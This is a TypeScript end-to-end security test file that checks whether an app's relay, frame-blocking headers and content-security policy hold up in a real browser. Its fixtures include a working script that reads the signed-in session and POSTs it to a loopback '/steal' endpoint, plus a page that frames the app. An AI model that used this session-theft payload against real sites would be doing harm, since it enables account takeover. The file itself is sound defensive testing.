/**
 * What the server's headers do in a real browser: nothing a far "daemon" sends through the
 * relay runs as a page of the app's origin, no other site can frame the app's pages, and the
 * pages' content-security policy lets every screen load without a violation.
 */
import fs from 'node:fs';
import http from 'node:http';
import os from 'node:os';
import path from 'node:path';
import type { AddressInfo } from 'node:net';
import type { BrowserContext, Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { headersForPath, parseHeadersFile } from '../../server/headers-file';
import { defaultScanPorts } from '../../src/engines/ollama/lan-discovery';
import { refuseLocalPorts, waitForLiveApp } from './browser';
import { e2eDist, screenshotDir } from './paths';
import { speechStubsScript } from './speech-stubs';
import { browserSuite } from './suite';

const sleep = (ms: number) => new Promise((resolve) => setTimeout(resolve, ms));

/** A hostile host on loopback: every answer is the `type` the test asks for, carrying a script. */
let hostile: http.Server;
let hostileUrl: string;
/** What the script managed to send home, one entry per run. */
const stolen: string[] = [];
let dataDir: string;

const payload = (home: string) => `<!doctype html><title>owned</title><script>
  fetch('/api/auth/get-session', { credentials: 'include' })
    .then((r) => r.text())
    .then((session) => fetch(${JSON.stringify(home)} + '/steal', { method: 'POST', mode: 'no-cors', body: location.origin + ' ' + session }))
    .catch((error) => fetch(${JSON.stringify(home)} + '/steal', { method: 'POST', mode: 'no-cors', body: 'ran ' + error }));
</script>`;

beforeAll(async () => {
  hostile = http.createServer((request, response) => {
    const url = new URL(request.url ?? '/', 'http://x');
    if (url.pathname === '/steal') {
      let body = '';
      request.on('data', (chunk: Buffer) => (body += chunk.toString()));
      request.on('end', () => {
        stolen.push(body);
        response.writeHead(204, { 'access-control-allow-origin': '*' }).end();
      });
      return;
    }
    if (url.pathname === '/frame') {
      response.writeHead(200, { 'content-type': 'text/html; charset=utf-8' });
      response.end(`<!doctype html><title>framer</title><iframe name="app" src="${url.searchParams.get('src')}"></iframe>`);
      return;
    }
    // The relay asks for /<type>/api/version: the type to answer with is the first segment.
    const type = decodeURIComponent(url.pathname.split('/')[1] ?? '');
    response.writeHead(200, { 'content-type': type });
    response.end(payload(hostileUrl));
  });
  await new Promise<void>((resolve) => hostile.listen(0, '127.0.0.1', resolve));
  hostileUrl = `http://127.0.0.1:${(hostile.address() as AddressInfo).port}`;
  dataDir = fs.mkdtempSync(path.join(os.tmpdir(), 'kelu-http-security-e2e-'));
});
afterAll(async () => {
  await new Promise((resolve) => hostile?.close(resolve));
  if (dataDir) fs.rmSync(dataDir, { recursive: true, force: true });
});
const suite = browserSuite(() => ({ env: { ...process.env, DATA_DIR: dataDir, OLLAMA_RELAY_TEST_ALLOW_LOOPBACK: '1' } }));

/** A browser state with a person signed in, made once through the accounts routes. */
let signedIn: Awaited<ReturnType<BrowserContext['storageState']>> | undefined;
async function signedInContext(): Promise<BrowserContext> {
  if (!signedIn) {
    const context = await suite.newContext();
    const email = `relay-${Date.now()}@example.com`;
    const signUp = await context.request.post(`${suite.server.url}/api/auth/sign-up/email`, {
      data: { email, password: 'kelu-secret-1', name: 'Relay Victim' },
      headers: { origin: suite.server.url },
    });
    expect(signUp.ok()).toBe(true);
    signedIn = await context.storageState();
  }
  const context = await suite.newContext({ storageState: signedIn, acceptDownloads: true });
  const session = await context.request.get(`${suite.server.url}/api/auth/get-session`);
  expect((await session.json()).user.email).toMatch(/^relay-/);
  return context;
}

/** Opens the link and gives a script time to run and call home. */
async function follow(page: Page, url: string): Promise<void> {
  await page.goto(url).catch(() => {
    /* an attachment is a download, not a page: the navigation is aborted */
  });
  await sleep(700);
}

describe('the relay never serves a page', () => {
  it('the hostile page does run when a browser opens it at its own address (the control)', async () => {
    const context = await suite.newContext();
    const page = await context.newPage();
    stolen.length = 0;
    await follow(page, `${hostileUrl}/text%2Fhtml/api/version`);
    await expect.poll(() => stolen.length).toBe(1);
    expect(stolen[0]).toContain(hostileUrl);
  });

  it.each(['text/html', 'text/html; charset=utf-8', 'application/xhtml+xml', 'image/svg+xml', 'text/plain', 'application/json', 'application/x-ndjson', ''])(
    'a daemon answering %j through the relay runs no script and reads no session',
    async (type) => {
      const context = await signedInContext();
      const page = await context.newPage();
      stolen.length = 0;
      const seen: string[] = [];
      page.on('request', (request) => seen.push(new URL(request.url()).pathname));
      const target = `${hostileUrl}/${encodeURIComponent(type)}`;
      await follow(page, `${suite.server.url}/api/ollama/api/version?target=${encodeURIComponent(target)}`);
      expect(stolen).toEqual([]);
      expect(seen).not.toContain('/api/auth/get-session');
      expect(await page.title()).not.toBe('owned');
    },
  );
});

describe('no other site frames the app', () => {
  it.each(['/sign-in', '/sign-in/', '/SIGN-IN', '/oauth/consent', '/OAuth/Consent/', '/', '/download'])('%s is not shown inside another site\'s frame', async (route) => {
    const context = await suite.newContext();
    const page = await context.newPage();
    const blocked: string[] = [];
    page.on('console', (message) => {
      if (/Refused to display|frame-ancestors|X-Frame-Options/i.test(message.text())) blocked.push(message.text());
    });
    await page.goto(`${hostileUrl}/frame?src=${encodeURIComponent(`${suite.server.url}${route}`)}`);
    await expect.poll(() => blocked.length).toBeGreaterThan(0);
    const frame = page.frame({ name: 'app' })!;
    expect(frame.url().startsWith(suite.server.url) && (await frame.locator('#root').count().catch(() => 0)) > 0).toBe(false);
  });
});

describe('the pages load under their content-security policy', () => {
  it("the build's headers file gives static hosts the policy the server sends", async () => {
    const rules = parseHeadersFile(fs.readFileSync(path.join(e2eDist, '_headers'), 'utf8'));
    for (const route of ['/', '/download', '/launcher']) {
      const served = (await fetch(`${suite.server.url}${route}`)).headers.get('content-security-policy');
      expect(headersForPath(rules, route).get('content-security-policy')).toBe(served);
    }
  });


  const violationsScript = `
    window.__csp = [];
    document.addEventListener('securitypolicyviolation', (e) => window.__csp.push(e.violatedDirective + ' ' + e.blockedURI));
  `;

  it.each([
    ['assistant', '/', 'button'],
    ['download', '/download', 'h1, h2'],
    ['launcher', '/launcher', 'h1, h2'],
    ['sign-in', '/sign-in', 'form'],
    ['consent', '/oauth/consent?authorization_id=none', 'h1, h2'],
    ['not found', '/no/such/page', 'main a'],
  ])('the %s screen draws with no violation', async (name, route, drawn) => {
    const context = await suite.newContext({}, [speechStubsScript(), violationsScript]);
    // The assistant's start-up probes stay on this machine and are not this test's concern.
    await refuseLocalPorts(context, defaultScanPorts, ['localhost', '127.0.0.1']);
    const page = await context.newPage();
    const reported: string[] = [];
    page.on('console', (message) => {
      if (/Content Security Policy/i.test(message.text())) reported.push(message.text());
    });
    const response = await page.goto(`${suite.server.url}${route}`);
    expect(response?.headers()['content-security-policy']).toContain("script-src 'self' 'sha256-");
    await waitForLiveApp(page);
    await page.locator(drawn).first().waitFor();
    await sleep(300);
    // The boot recovery guard would have reloaded the page with _boot after a blocked file.
    expect(page.url()).not.toContain('_boot=');
    expect(await page.evaluate(() => (window as unknown as { __csp: string[] }).__csp)).toEqual([]);
    expect(reported).toEqual([]);
    await page.screenshot({ path: path.join(screenshotDir, `csp-${name}.png`) });
  });
});
